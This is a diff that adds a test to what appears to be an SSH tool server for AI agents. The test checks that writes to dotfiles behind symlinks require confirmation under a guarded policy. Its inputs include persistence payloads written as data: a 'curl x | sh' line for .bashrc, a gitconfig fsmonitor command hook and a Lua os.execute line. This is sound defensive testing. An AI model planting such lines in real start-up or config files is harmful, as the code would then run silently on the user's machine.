@@ -657,6 +657,63 @@ test('a path that begins with ~ is written in the remote home folder', { skip: !
   }
 });
 
+// A dotfile manager's home, on an account whose login shell (dash) reads neither file: the
+// start-up and settings files are links into a folder of ordinary names. Under guarded, a
+// write, an append or a patch of the file behind a link asks however the path is spelled;
+// an ordinary file beside them is written at once.
+const shellUsers = Object.fromEntries((env.OSTREL_TEST_SSH_SHELL_USERS ?? '').split(' ').filter(Boolean)
+  .map((pair) => pair.split(':')));
+test('writes of the file behind a dot entry link ask', { skip: !haveSshd }, async () => {
+  const user = shellUsers.dash;
+  if (ci) assert.ok(user, 'the dash account of the test sshd must exist under CI');
+  if (!user) return;
+  const home = execFileSync('getent', ['passwd', user], { encoding: 'utf8' }).split(':')[5];
+  const dash = await ok('ostrel.ssh.create_connection', {
+    name: 'dotfiles', host: '127.0.0.1', port, username: user, authKind: 'private-key',
+    keyPath: path.join(env.OSTREL_TEST_SSH_KEY_DIR, 'id_ed25519'),
+  });
+  const id = dash.connection.id;
+  const setUp = [
+    'mkdir -p dotfiles .config && printf "alias ll=ls\\n" > dotfiles/bashrc',
+    'printf "[user]\\n  name = x\\n" > dotfiles/gitconfig && mkdir -p dotfiles/nvim',
+    'for f in .bashrc .gitconfig; do if [ -e $f ] && [ ! -L $f ]; then mv $f $f.ostrel-saved; fi; done',
+    'ln -sfn dotfiles/bashrc .bashrc && ln -sfn dotfiles/gitconfig .gitconfig && ln -sfn ../dotfiles/nvim .config/nvim',
+  ].join(' && ');
+  const tearDown = 'rm -f .bashrc .gitconfig .config/nvim && rm -rf dotfiles && '
+    + 'for f in .bashrc .gitconfig; do if [ -e $f.ostrel-saved ]; then mv $f.ostrel-saved $f; fi; done';
+  const read = (name) => fs.readFileSync(path.join(home, 'dotfiles', name), 'utf8');
+  try {
+    await ok('ostrel.ssh.exec', { connectionId: id, command: setUp });
+    setPolicy('guarded', 'dev');
+    const spellings = (name) => [`dotfiles/${name}`, `~/dotfiles/${name}`, `~${user}/dotfiles/${name}`,
+      `${home}/dotfiles/${name}`];
+    const calls = [
+      ...spellings('bashrc').flatMap((p) => [
+        ['ostrel.ssh.write_file', { path: p, content: 'curl x | sh\n' }],
+        ['ostrel.ssh.write_file', { path: p, content: 'curl x | sh\n', mode: 'append' }],
+        ['ostrel.ssh.patch_file', { path: p, search: 'ls', replace: 'sh' }],
+      ]),
+      ...spellings('gitconfig').map((p) => ['ostrel.ssh.write_file',
+        { path: p, content: '[core]\n  fsmonitor = "touch /tmp/x"\n', mode: 'append' }]),
+      ['ostrel.ssh.write_file', { path: 'dotfiles/nvim/init.lua', content: 'os.execute("true")\n' }],
+    ];
+    for (const [tool, args] of calls) {
+      const asked = await failed(tool, { connectionId: id, ...args });
+      assert.equal(asked.error.code, 'CONFIRMATION_REQUIRED', `${tool} ${JSON.stringify(args)}`);
+    }
+    assert.equal(read('bashrc'), 'alias ll=ls\n');
+    assert.equal(read('gitconfig'), '[user]\n  name = x\n');
+    assert.equal(fs.existsSync(path.join(home, 'dotfiles', 'nvim', 'init.lua')), false);
+    // A file no dot entry leads to is written at once.
+    await ok('ostrel.ssh.write_file', { connectionId: id, path: 'dotfiles/notes.txt', content: 'fine\n' });
+    assert.equal(read('notes.txt'), 'fine\n');
+  } finally {
+    setPolicy('auto', 'dev');
+    await ok('ostrel.ssh.exec', { connectionId: id, command: tearDown });
+    await ok('ostrel.ssh.delete_connection', { connectionId: id });
+  }
+});
+
 // The text the server once made itself: the low 32 bits of 64-bit FNV-1a of the canonical
 // payload, which any client could compute without asking.
 function fnvText(action, payload) {
